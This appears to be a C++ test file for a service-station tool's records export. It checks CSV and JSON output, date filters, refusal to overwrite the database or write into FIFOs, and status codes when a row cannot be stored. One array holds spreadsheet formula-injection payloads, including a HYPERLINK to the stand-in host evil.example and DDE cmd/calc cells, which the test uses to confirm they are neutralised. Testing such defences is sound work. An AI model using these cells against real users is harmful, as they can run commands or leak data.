// The records command: the working folder's rows as JSON Lines and as RFC 4180 CSV, filtered by
// date; texts with commas, quotes and line breaks come through unchanged, a cell a spreadsheet
// would run gets a leading ', and the CSV never replaces the record or goes into a FIFO. A job
// whose row no file takes (damaged, held, read-only, on a full disk, its folder taken) ends with
// status 4 and its row whole on standard error; a failed job keeps status 1.
#include "Module/servicestore.h"
#include "stationfixture.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QSqlDatabase>
#include <QSqlQuery>

#include <functional>
#include <sys/stat.h>
#include <unistd.h>

namespace {

class StationRecords : public StationTest
{
protected:
    static ServiceEntry entry(const QString &uid, const QString &start, const QString &error)
    {
        ServiceEntry e;
        e.uid = uid;
        e.start = start;
        e.seconds = 12.5;
        e.port = QStringLiteral("/dev/ttyUSB0");
        e.type = QStringLiteral("k2918-PU");
        e.roleBefore = QStringLiteral("slave");
        e.hw = QStringLiteral("H1");
        e.mcuBefore = QStringLiteral("V1.0.0.1");
        e.rtxBefore = QStringLiteral("V2.0.0.1");
        e.job = QStringLiteral("switch");
        e.target = QStringLiteral("master");
        e.mcuAfter = QStringLiteral("V1.1.0.2");
        e.rtxAfter = QStringLiteral("V2.1.0.2");
        e.result = error.isEmpty() ? QStringLiteral("ok") : QStringLiteral("failed");
        e.stage = QStringLiteral("radio erase");
        e.error = error;
        e.build = QStringLiteral("1.0 (test)");
        e.station = QStringLiteral("bench:/work");
        return e;
    }

    // RFC 4180: fields split at commas outside quotes, "" inside quotes is one quote, records
    // end in CR LF (a line break inside quotes belongs to the field).
    static QList<QStringList> parse_csv(const QString &text)
    {
        QList<QStringList> records;
        QStringList fields;
        QString field;
        bool quoted = false;
        for (int i = 0; i < text.size(); ++i) {
            const QChar c = text[i];
            if (quoted) {
                if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                    field += '"';
                    ++i;
                } else if (c == '"') {
                    quoted = false;
                } else {
                    field += c;
                }
            } else if (c == '"') {
                quoted = true;
            } else if (c == ',') {
                fields << field;
                field.clear();
            } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
                fields << field;
                records << fields;
                fields.clear();
                field.clear();
                ++i;
            } else {
                field += c;
            }
        }
        return records;
    }
};

} // namespace

TEST_F(StationRecords, CsvJsonAndSinceCarryEveryField)
{
    const QString db = tempPath() + "/records/service.db";
    const QList<ServiceEntry> written = {
        entry("a", "2024-01-10T08:00:00.000Z", QString()),
        entry("b", "2024-02-01T09:30:00.000Z", "COM5 TimeOut, \"erase\" refused\nsecond line"),
    };
    QString error;
    for (const ServiceEntry &e : written)
        ASSERT_TRUE(ServiceStore::append_local(db, {e}, &error)) << error.toStdString();

    const StationRun csv = run_station({"records", "--csv", "out.csv", "--dir", tempPath()});
    EXPECT_EQ(csv.exitCode, 0) << csv.err.toStdString();
    QFile file(tempPath() + "/out.csv");
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QList<QStringList> records = parse_csv(QString::fromUtf8(file.readAll()));
    ASSERT_EQ(records.size(), 3);
    EXPECT_EQ(records[0], ServiceEntry::field_names());
    for (int r = 0; r < written.size(); ++r) {
        SCOPED_TRACE(r);
        ASSERT_EQ(records[r + 1].size(), ServiceEntry::field_names().size());
        for (int f = 0; f < records[r + 1].size(); ++f)
            EXPECT_EQ(records[r + 1][f], written[r].text(f)) << f;
    }

    const StationRun json =
        run_station({"records", "--json", "--since", "2024-01-15", "--dir", tempPath()});
    EXPECT_EQ(json.exitCode, 0) << json.err.toStdString();
    const QList<QJsonObject> objects = json.events();
    ASSERT_EQ(objects.size(), 1);
    const QJsonObject &o = objects[0];
    const ServiceEntry &b = written[1];
    EXPECT_EQ(o.value("start").toString(), b.start);
    EXPECT_DOUBLE_EQ(o.value("seconds").toDouble(), 12.5);
    EXPECT_EQ(o.value("port").toString(), b.port);
    EXPECT_EQ(o.value("type").toString(), b.type);
    EXPECT_EQ(o.value("job").toString(), "switch");
    EXPECT_EQ(o.value("target").toString(), "master");
    EXPECT_EQ(o.value("result").toString(), "failed");
    EXPECT_EQ(o.value("stage").toString(), "radio erase");
    EXPECT_EQ(o.value("error").toString(), b.error);
    EXPECT_EQ(o.value("mcu_before").toString(), "V1.0.0.1");
    EXPECT_EQ(o.value("mcu_after").toString(), "V1.1.0.2");
    EXPECT_EQ(o.value("rtx_before").toString(), "V2.0.0.1");
    EXPECT_EQ(o.value("rtx_after").toString(), "V2.1.0.2");

    // The table shows both rows; a folder without records says so.
    const StationRun table = run_station({"records", "--dir", tempPath()});
    EXPECT_EQ(table.out.count("/dev/ttyUSB0"), 2) << table.out.toStdString();
    const StationRun empty = run_station({"records", "--dir", tempPath() + "/records"});
    EXPECT_EQ(empty.exitCode, 0);
    EXPECT_EQ(empty.out, "no service records\n");
}

namespace {

class StationCsv : public StationRecords
{
protected:
    QString db() const { return tempPath() + "/records/service.db"; }
    QByteArray db_bytes() const
    {
        QFile file(db());
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }
};

// A cell that begins like a formula, or with what a spreadsheet skips before one.
const char *const kFormulaCells[] = {
    "=HYPERLINK(\"http://evil.example/?x\",\"open\")",
    "=cmd|'/C calc'!A0",
    "+1+cmd|'/C calc'!A0",
    "-2+3",
    "@SUM(A1:A9)",
    "\t=1+1",
    "\r=1+1",
};

// Cells that stay as they are.
const char *const kPlainCells[] = {"a=b", "1-2", "'quoted", " =1", "V1.0.0.1"};

} // namespace

TEST_F(StationCsv, FormulaCellsGetALeadingQuoteAndJsonStaysExact)
{
    QList<ServiceEntry> written;
    int n = 0;
    auto add = [&](const QString &text) {
        // One day apart: the rows come back in the order of their start.
        ServiceEntry e = entry(QStringLiteral("u%1").arg(n),
                               QStringLiteral("2024-01-%1T08:00:00.000Z").arg(n + 10), text);
        e.type = text; // a headset's text
        e.station = text;
        written << e;
        ++n;
    };
    for (const char *cell : kFormulaCells)
        add(QString::fromUtf8(cell));
    for (const char *cell : kPlainCells)
        add(QString::fromUtf8(cell));
    QString error;
    ASSERT_TRUE(ServiceStore::append_local(db(), written, &error)) << error.toStdString();

    const StationRun csv = run_station({"records", "--csv", "out.csv", "--dir", tempPath()});
    EXPECT_EQ(csv.exitCode, 0) << csv.err.toStdString();
    QFile file(tempPath() + "/out.csv");
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QList<QStringList> records = parse_csv(QString::fromUtf8(file.readAll()));
    ASSERT_EQ(records.size(), 1 + written.size());
    const int typeField = ServiceEntry::field_names().indexOf("type");
    const int errorField = ServiceEntry::field_names().indexOf("error");
    const int stationField = ServiceEntry::field_names().indexOf("station");
    for (int r = 0; r < written.size(); ++r) {
        const QString text = written[r].error;
        SCOPED_TRACE(text.toStdString());
        const QString expected = r < int(std::size(kFormulaCells)) ? "'" + text : text;
        EXPECT_EQ(records[r + 1].value(typeField), expected);
        EXPECT_EQ(records[r + 1].value(errorField), expected);
        EXPECT_EQ(records[r + 1].value(stationField), expected);
    }

    const StationRun json = run_station({"records", "--json", "--dir", tempPath()});
    const QList<QJsonObject> objects = json.events();
    ASSERT_EQ(objects.size(), written.size());
    for (int r = 0; r < written.size(); ++r)
        EXPECT_EQ(objects[r].value("error").toString(), written[r].error);
}

TEST_F(StationCsv, DashWritesTheCsvToStandardOutput)
{
    const ServiceEntry e = entry("a", "2024-01-10T08:00:00.000Z", "=1+1, \"x\"\nline");
    QString error;
    ASSERT_TRUE(ServiceStore::append_local(db(), {e}, &error)) << error.toStdString();

    const StationRun run = run_station({"records", "--csv", "-", "--dir", tempPath()});
    EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
    EXPECT_TRUE(run.err.isEmpty()) << run.err.toStdString();
    EXPECT_FALSE(QFileInfo::exists(tempPath() + "/-"));
    const QList<QStringList> records = parse_csv(run.out);
    ASSERT_EQ(records.size(), 2) << run.out.toStdString();
    EXPECT_EQ(records[0], ServiceEntry::field_names());
    for (int f = 0; f < records[1].size(); ++f)
        EXPECT_EQ(records[1][f],
                  f == ServiceEntry::field_names().indexOf("error") ? "'" + e.text(f) : e.text(f))
            << f;
}

namespace {

// Where --csv must not write, made in the working folder; false when it could not be made.
struct Refused
{
    const char *name;
    QString csv; // the --csv argument
    std::function<bool(const QString &folder)> make;
};

bool make_fifo(const QString &path)
{
    return ::mkfifo(QFile::encodeName(path).constData(), 0600) == 0;
}

const Refused kRefused[] = {
    {"the_record", "records/service.db", [](const QString &) { return true; }},
    {"the_record_through_its_folder", "records/../records/./service.db",
     [](const QString &) { return true; }},
    {"a_link_to_the_record", "link.csv",
     [](const QString &d) { return QFile::link(d + "/records/service.db", d + "/link.csv"); }},
    {"a_hard_link_to_the_record", "hard.csv",
     [](const QString &d) {
         return ::link(QFile::encodeName(d + "/records/service.db").constData(),
                       QFile::encodeName(d + "/hard.csv").constData()) == 0;
     }},
    {"a_fifo", "pipe.csv", [](const QString &d) { return make_fifo(d + "/pipe.csv"); }},
    {"a_link_to_a_fifo", "pipelink.csv",
     [](const QString &d) {
         return make_fifo(d + "/pipe2") && QFile::link(d + "/pipe2", d + "/pipelink.csv");
     }},
    {"a_folder", "records", [](const QString &) { return true; }},
    {"a_device", "/dev/null", [](const QString &) { return true; }},
};

} // namespace

TEST_F(StationCsv, RefusesTheRecordAndWhatIsNoFileWritingNothing)
{
    QString error;
    ASSERT_TRUE(ServiceStore::append_local(
        db(), {entry("a", "2024-01-10T08:00:00.000Z", QString())}, &error))
        << error.toStdString();
    const QByteArray before = db_bytes();
    ASSERT_FALSE(before.isEmpty());
    for (const Refused &r : kRefused) {
        SCOPED_TRACE(r.name);
        ASSERT_TRUE(r.make(tempPath()));
        // A FIFO opened for writing would hold the station until someone reads it.
        const StationRun run = run_station({"records", "--csv", r.csv, "--dir", tempPath()}, 30000);
        EXPECT_TRUE(run.finished);
        EXPECT_EQ(run.exitCode, 2);
        EXPECT_TRUE(run.out.isEmpty()) << run.out.toStdString();
        const QStringList lines = run.err.split('\n', Qt::SkipEmptyParts);
        EXPECT_EQ(lines.size(), 1) << run.err.toStdString();
        EXPECT_TRUE(run.err.startsWith("k2918-station: cannot write the CSV to "))
            << run.err.toStdString();
        EXPECT_EQ(db_bytes(), before);
        EXPECT_EQ(rows().size(), 1);
    }
}

namespace {

// What keeps the working folder's record file from taking the row.
enum class Block
{
    None,
    Damaged,     // not a database
    Held,        // another program's write transaction, for the whole run
    FolderTaken, // "records" is a file: the folder cannot be made
    ReadOnly,    // the file may not be written (root may write it anyway)
    DiskFull     // the program may not grow any file (a file size limit)
};

struct RecordFaultCase
{
    const char *name;
    Block block;
    bool jobFails;
    int exitCode;
};

// gtest names the case in its output by this, not by the struct's bytes.
void PrintTo(const RecordFaultCase &c, std::ostream *os)
{
    *os << c.name;
}

class StationRecordFault : public StationRecords,
                           public ::testing::WithParamInterface<RecordFaultCase>
{
protected:
    QString db() const { return tempPath() + "/records/service.db"; }
    // The station in the working folder, unable to grow any file beyond 1 KiB (the shell's
    // file size limit; the signal it would send is ignored, so a write fails as on a full disk).
    StationRun run_limited(const QStringList &args)
    {
        QProcess p;
        p.setProcessEnvironment(station_env());
        p.setWorkingDirectory(tempPath());
        p.start("bash", QStringList{"-c", "trap '' XFSZ; ulimit -f 1; exec \"$0\" \"$@\"",
                                    station_program()} +
                            args);
        StationRun run;
        run.finished = p.waitForStarted(30000) && p.waitForFinished(120000);
        run.exitCode = p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1;
        run.out = QString::fromUtf8(p.readAllStandardOutput());
        run.err = QString::fromUtf8(p.readAllStandardError());
        return run;
    }
};

TEST_P(StationRecordFault, TheRowIsToldWholeAndTheStatusSaysSo)
{
    const RecordFaultCase &c = GetParam();
    if (c.block == Block::ReadOnly && ::geteuid() == 0)
        GTEST_SKIP() << "root writes a read-only file";
    emu::Headset *hs = add_headset("COM1", "k2918-PU");
    ASSERT_NE(hs, nullptr);
    if (c.jobFails) {
        emu::Fault refuse;
        refuse.refuseConfig = true;
        hs->set_fault(refuse);
    }
    QString error;
    const QString holderName = QStringLiteral("holder");
    {
        QSqlDatabase holder = QSqlDatabase::addDatabase("QSQLITE", holderName);
        switch (c.block) {
        case Block::None:
        case Block::DiskFull:
            break;
        case Block::Damaged: {
            ASSERT_TRUE(QDir().mkpath(tempPath() + "/records"));
            QFile file(db());
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            file.write(QByteArray(8192, 'x'));
            break;
        }
        case Block::Held:
            ASSERT_TRUE(ServiceStore::append_local(db(), {}, &error)) << error.toStdString();
            holder.setDatabaseName(db());
            ASSERT_TRUE(holder.open());
            ASSERT_TRUE(QSqlQuery(holder).exec("BEGIN IMMEDIATE"));
            break;
        case Block::FolderTaken: {
            QFile file(tempPath() + "/records");
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            break;
        }
        case Block::ReadOnly:
            ASSERT_TRUE(ServiceStore::append_local(db(), {}, &error)) << error.toStdString();
            ASSERT_TRUE(QFile::setPermissions(db(), QFile::ReadOwner | QFile::ReadOther));
            break;
        }
        const QStringList args = {"configure", "--all", "--dir", tempPath()};
        const StationRun run = c.block == Block::DiskFull ? run_limited(args) : run_station(args);
        if (holder.isOpen()) {
            QSqlQuery(holder).exec("ROLLBACK");
            holder.close();
        }
        ASSERT_TRUE(run.finished);
        EXPECT_EQ(run.exitCode, c.exitCode) << run.err.toStdString();
        EXPECT_TRUE(run.out.contains(c.jobFails ? "summary: 0 ok, 1 failed" : "summary: 1 ok"))
            << run.out.toStdString();
        const QStringList lines = run.err.split('\n', Qt::SkipEmptyParts);
        if (c.block == Block::None) {
            EXPECT_TRUE(lines.isEmpty()) << run.err.toStdString();
            EXPECT_EQ(rows().size(), 1);
        } else {
            // One line, the row whole as the records command would list it, and why.
            ASSERT_EQ(lines.size(), 1) << run.err.toStdString();
            const QJsonDocument doc = QJsonDocument::fromJson(lines[0].toUtf8());
            ASSERT_TRUE(doc.isObject()) << lines[0].toStdString();
            const QJsonObject o = doc.object();
            EXPECT_EQ(o.value("event").toString(), "record_not_stored");
            EXPECT_FALSE(o.value("reason").toString().isEmpty());
            for (const QString &name : ServiceEntry::field_names())
                EXPECT_TRUE(o.contains(name)) << name.toStdString();
            EXPECT_FALSE(o.value("uid").toString().isEmpty());
            EXPECT_TRUE(o.value("start").toString().endsWith('Z'));
            EXPECT_GT(o.value("seconds").toDouble(), 0.0);
            EXPECT_EQ(o.value("port").toString(), hs->path());
            EXPECT_EQ(o.value("type").toString(), "k2918-PU");
            EXPECT_EQ(o.value("job").toString(), "configure");
            EXPECT_EQ(o.value("result").toString(), c.jobFails ? "failed" : "ok");
            EXPECT_EQ(o.value("error").isString(), c.jobFails) << lines[0].toStdString();
        }
        // Where the file can still be read, it is the verdict: the row is not in it.
        if (c.block == Block::Held || c.block == Block::ReadOnly) {
            EXPECT_TRUE(rows().isEmpty());
        }
    }
    QSqlDatabase::removeDatabase(holderName);
}

INSTANTIATE_TEST_SUITE_P(
    Blocks, StationRecordFault,
    ::testing::Values(RecordFaultCase{"Healthy", Block::None, false, 0},
                      RecordFaultCase{"Damaged", Block::Damaged, false, 4},
                      RecordFaultCase{"Held", Block::Held, false, 4},
                      RecordFaultCase{"FolderTaken", Block::FolderTaken, false, 4},
                      RecordFaultCase{"ReadOnly", Block::ReadOnly, false, 4},
                      RecordFaultCase{"DiskFull", Block::DiskFull, false, 4},
                      RecordFaultCase{"DamagedAndTheJobFails", Block::Damaged, true, 1},
                      RecordFaultCase{"HeldAndTheJobFails", Block::Held, true, 1}),
    [](const ::testing::TestParamInfo<RecordFaultCase> &param) { return param.param.name; });

} // namespace
